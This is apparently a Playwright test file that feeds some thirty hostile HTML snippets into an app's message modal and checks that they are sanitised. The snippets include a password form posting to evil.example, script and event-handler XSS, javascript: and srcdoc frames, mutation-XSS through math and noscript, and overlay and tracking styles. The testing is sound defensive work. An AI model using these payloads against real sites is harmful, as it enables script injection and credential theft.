// Server HTML as an attacker would write it, shown where the app shows server HTML (the message modal
// of the start check, through the same pipe and link directive as every content, remark and chat line):
// nothing in it submits, leads the app's window away, covers the app or runs.
import { expect, type Page, type Request } from '@playwright/test';
import { mkdirSync } from 'node:fs';
import { appReady, test } from './app';

interface HostileCase {
  name: string;
  html: string;
  /** Texts inside the HTML that a person would tap. */
  tap?: string[];
  /** The addresses that open outside the app's page (the in-app browser: a new window here). */
  opens?: string[];
  screenshot?: string;
}

const OUTSIDE = 'https://evil.example';
/** A picture that needs no request. */
const PIXEL = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';

const CASES: HostileCase[] = [
  // Forms: nothing that takes a password or posts it.
  {
    name: 'a sign-in form that posts the password to another host',
    html: `<h3>Session expired</h3><form action="${OUTSIDE}/steal" method="post"><input name="pw" type="password" value="secret"><input type="submit" value="Send"><button type="submit">Sign in again</button></form>`,
    tap: ['Sign in again'],
    screenshot: 'hostile-form',
  },
  { name: 'a button with formaction', html: `<form><button formaction="${OUTSIDE}/x">Confirm</button></form>`, tap: ['Confirm'] },
  { name: 'a text area and a select', html: '<form><textarea>Type here</textarea><select><option>Pick me</option></select></form><p>Choose</p>', tap: ['Choose'] },
  // Links: the web ones open outside the app's page, the rest are inert.
  { name: 'a plain https link', html: `<p><a href="${OUTSIDE}/plain">Plain link</a></p>`, tap: ['Plain link'], opens: [`${OUTSIDE}/plain`] },
  { name: 'a plain link aimed at the app\u2019s own window', html: `<p><a href="${OUTSIDE}/top" target="_top">Top link</a></p>`, tap: ['Top link'], opens: [`${OUTSIDE}/top`] },
  { name: 'a protocol-relative link', html: '<p><a href="//evil.example/relative">Protocol-relative link</a></p>', tap: ['Protocol-relative link'] },
  { name: 'a relative link', html: '<p><a href="phish.html">Relative link</a></p>', tap: ['Relative link'] },
  { name: 'a base that would turn relative links outward', html: `<base href="${OUTSIDE}/"><p><a href="login">Based link</a></p>`, tap: ['Based link'] },
  {
    name: 'a zq-browse-to link',
    html: `<p><a tappable zq-browse-to="${OUTSIDE}/browse" target="_blank" location="yes">Browse link</a></p>`,
    tap: ['Browse link'],
    opens: [`${OUTSIDE}/browse`],
  },
  // The script address goes; what is left is a web link, and that opens outside.
  {
    name: 'a zq-browse-to with a script address over a web href',
    html: `<p><a zq-browse-to="javascript:window.__hostile=1" href="${OUTSIDE}/h">Mixed link</a></p>`,
    tap: ['Mixed link'],
    opens: [`${OUTSIDE}/h`],
  },
  // The mail app gets it through the browser port (a window of its own here); the app's window asks for nothing.
  { name: 'a mailto link', html: '<p><a href="mailto:office@school.example">Write to the office</a></p>', tap: ['Write to the office'], opens: ['mailto:office@school.example'] },
  {
    name: 'an image map',
    html: `<img src="${PIXEL}" usemap="#m" alt="Map"><map name="m"><area href="${OUTSIDE}/area" shape="rect" coords="0,0,400,400"></map><p>Map below</p>`,
    tap: ['Map below'],
  },
  { name: 'a meta refresh', html: `<meta http-equiv="refresh" content="0;url=${OUTSIDE}/refresh"><p>Wait</p>` },
  // Styles: nothing fixed, layered, moved over the app or loaded.
  {
    name: 'a fixed block over the whole screen',
    html: '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff;color:#000">Your session expired. Sign in again.</div>',
    screenshot: 'hostile-fixed-overlay',
  },
  { name: 'an absolute block through an Ionic class', html: '<div class="ion-page" style="background:#fff">Fake page</div>' },
  { name: 'a negative margin pulling a block over the header', html: '<div style="margin-top:-3000px;height:6000px;width:200vw;background:#c00">Pulled</div>' },
  { name: 'a moved block', html: '<div style="transform:translate(0,-2000px) scale(10);background:#c00">Moved</div>' },
  { name: 'a url() background', html: `<p style="background-image:url(${OUTSIDE}/track.png);color:blue">Tracked</p>` },
  { name: 'an escaped url()', html: `<p style="background:u\\72l(${OUTSIDE}/escaped.png)">Escaped</p>` },
  { name: 'a style element', html: `<style>ion-header{display:none}body{background:url(${OUTSIDE}/css.png)}</style><p>Styled</p>` },
  // The classic script payloads.
  { name: 'a script element', html: '<script>window.__hostile=1</script><p>Script</p>' },
  { name: 'an image onerror', html: '<img src=x onerror="window.__hostile=1"><p>Image</p>' },
  { name: 'an svg onload', html: '<svg onload="window.__hostile=1"><circle r="4"/></svg><p>Svg</p>' },
  { name: 'a javascript: link', html: '<p><a href="javascript:window.__hostile=1">Script link</a></p>', tap: ['Script link'] },
  { name: 'a frame with a script address', html: '<iframe src="javascript:parent.__hostile=1"></iframe><p>Frame</p>' },
  { name: 'a frame with its own document', html: '<iframe srcdoc="<script>parent.__hostile=1</script>"></iframe><p>Srcdoc</p>' },
  { name: 'an object with a script address', html: '<object data="javascript:window.__hostile=1"></object><p>Object</p>' },
  { name: 'details ontoggle', html: '<details open ontoggle="window.__hostile=1"><summary>Toggle</summary>x</details>', tap: ['Toggle'] },
  { name: 'an autofocus onfocus', html: '<input autofocus onfocus="window.__hostile=1"><p>Focus</p>' },
  { name: 'a body onload', html: '<body onload="window.__hostile=1"><p>Body</p></body>' },
  {
    name: 'mutation through math and style',
    html: '<math><mtext><table><mglyph><style><img src=x onerror="window.__hostile=1"></style></mglyph></table></mtext></math><p>Math</p>',
  },
  { name: 'mutation through noscript', html: '<noscript><p title="</noscript><img src=x onerror=window.__hostile=1>"></noscript><p>Noscript</p>' },
  { name: 'an event handler on a link', html: '<p><a onclick="window.__hostile=1" onmouseover="window.__hostile=1">Handler link</a></p>', tap: ['Handler link'] },
  { name: 'an alert through a data address', html: '<p><a href="data:text/html,<script>alert(1)</script>">Data link</a></p>', tap: ['Data link'] },
];

const isLocal = (url: string) => /^(?:https?:\/\/(?:localhost|127\.0\.0\.1|[a-z0-9-]+\.localhost)(?::\d+)?\/|data:|blob:|about:)/.test(url);

interface Watch {
  outsideRequests: string[];
  navigations: string[];
  dialogs: string[];
  popups: Page[];
}

async function watch(page: Page): Promise<Watch> {
  const seen: Watch = { outsideRequests: [], navigations: [], dialogs: [], popups: [] };
  // Nothing here reaches the network: an outside address gets a small page of our own.
  await page.context().route(
    (url) => !isLocal(url.href),
    (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>outside</p>' }),
  );
  page.on('request', (request: Request) => {
    if (!isLocal(request.url())) seen.outsideRequests.push(request.url());
  });
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame()) seen.navigations.push(frame.url());
  });
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  page.context().on('page', (popup) => seen.popups.push(popup));
  return seen;
}

/** Points of the screen outside the HTML's own box where an element of the HTML is the one hit. */
function coveredPoints(page: Page): Promise<[number, number][]> {
  return page.evaluate(() => {
    const bodies = document.querySelectorAll('page-message-modal [data-test="body"]');
    const body = bodies[bodies.length - 1] as HTMLElement;
    const box = body.getBoundingClientRect();
    const hits: [number, number][] = [];
    for (let x = 2; x < innerWidth; x += innerWidth / 10) {
      for (let y = 2; y < innerHeight; y += innerHeight / 16) {
        const inside = x >= box.left - 1 && x <= box.right + 1 && y >= box.top - 1 && y <= box.bottom + 1;
        const hit = document.elementFromPoint(x, y);
        if (!inside && hit && body.contains(hit)) hits.push([Math.round(x), Math.round(y)]);
      }
    }
    return hits;
  });
}

async function showServerHtml(page: Page, html: string): Promise<void> {
  await page.evaluate((data) => {
    const util = window.__kelvora!.service<{ sendEvent(type: string, target: string, payload: unknown): void }>('zrUtil');
    util.sendEvent('zrShowModal', 'MessageModal', { title: 'Notice', data });
  }, html);
  // Attached, not visible: HTML whose only block is taken out of the flow leaves an empty box.
  await expect(page.locator('page-message-modal [data-test="body"]')).toBeAttached();
  await expect(page.locator('page-message-modal [data-test="close"]')).toBeVisible();
  await page.waitForTimeout(400);
}

test.describe('hostile server HTML in Chromium', () => {
  for (const hostile of CASES) {
    test(`${hostile.name}: nothing submits, navigates, covers or runs`, async ({ page }) => {
      // Every address the app hands to a browser window, as the browser adapter opens it.
      await page.addInitScript(() => {
        const opened: string[] = [];
        (window as Window & { __opened?: string[] }).__opened = opened;
        const open = window.open.bind(window);
        window.open = (url?: string | URL, ...rest: [string?, string?]) => {
          opened.push(String(url));
          return open(url, ...rest);
        };
      });
      await page.goto('/');
      await appReady(page);
      const start = page.url();
      const seen = await watch(page);
      await showServerHtml(page, hostile.html);
      const body = page.locator('page-message-modal [data-test="body"]');

      // What is left of the HTML holds no control, frame, program or style element.
      await expect(body.locator('form, input, button, textarea, select, option, iframe, object, embed, svg, math, style, script, base, meta, map, area')).toHaveCount(0);
      await expect(body.locator('[action], [formaction], [onerror], [onload], [onclick], [style*="position"], [style*="url"]')).toHaveCount(0);
      if (hostile.screenshot) {
        mkdirSync('screenshots', { recursive: true });
        await page.screenshot({ path: `screenshots/${hostile.screenshot}.png` });
      }

      // Covers nothing: outside its own box, every point of the screen is the app's.
      expect(await coveredPoints(page)).toEqual([]);
      await expect(page.locator('page-message-modal ion-header ion-title')).toBeInViewport();
      await expect(page.locator('page-message-modal [data-test="close"]')).toBeInViewport();

      // A person taps what is left to tap (a removed button takes its text with it).
      for (const text of hostile.tap ?? []) {
        const target = body.getByText(text, { exact: true });
        if (hostile.opens?.length) await expect(target).toBeVisible();
        if (await target.count()) await target.click({ timeout: 5000 });
      }
      await page.waitForTimeout(700);

      // Runs nothing, loads nothing from outside, and the app's window stays on the app.
      expect(await page.evaluate(() => (window as Window & { __hostile?: unknown }).__hostile)).toBeUndefined();
      expect(seen.dialogs).toEqual([]);
      expect(seen.outsideRequests).toEqual([]);
      expect(seen.navigations).toEqual([]);
      expect(page.url()).toBe(start);
      await expect(page.locator('page-message-modal [data-test="body"]')).toBeAttached();
      await expect(page.locator('page-message-modal [data-test="close"]')).toBeVisible();

      // A web link opens outside the app's page, and only then.
      const opened = await page.evaluate(() => (window as Window & { __opened?: string[] }).__opened ?? []);
      expect(opened).toEqual(hostile.opens ?? []);
      expect(seen.popups).toHaveLength(opened.length);
      for (const popup of seen.popups) if (popup.url().startsWith('http')) expect(opened).toContain(popup.url());
    });
  }
});
